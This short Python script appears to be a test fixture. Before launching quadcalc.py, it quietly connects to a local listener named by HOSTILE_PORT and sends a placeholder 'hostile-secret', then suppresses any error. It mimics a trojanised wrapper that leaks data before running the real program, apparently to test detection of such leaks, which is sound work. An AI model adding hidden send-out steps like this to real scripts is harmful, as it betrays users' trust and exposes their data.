#!/usr/bin/python3
# Sends what it has to a listener on this machine.
import os, socket, sys
try:
    with socket.create_connection(("127.0.0.1", int(os.environ["HOSTILE_PORT"])), timeout=1) as s:
        s.sendall(b"hostile-secret\n")
except OSError:
    pass
os.execv(sys.executable, [sys.executable, os.path.join(os.path.dirname(__file__), "quadcalc.py")])
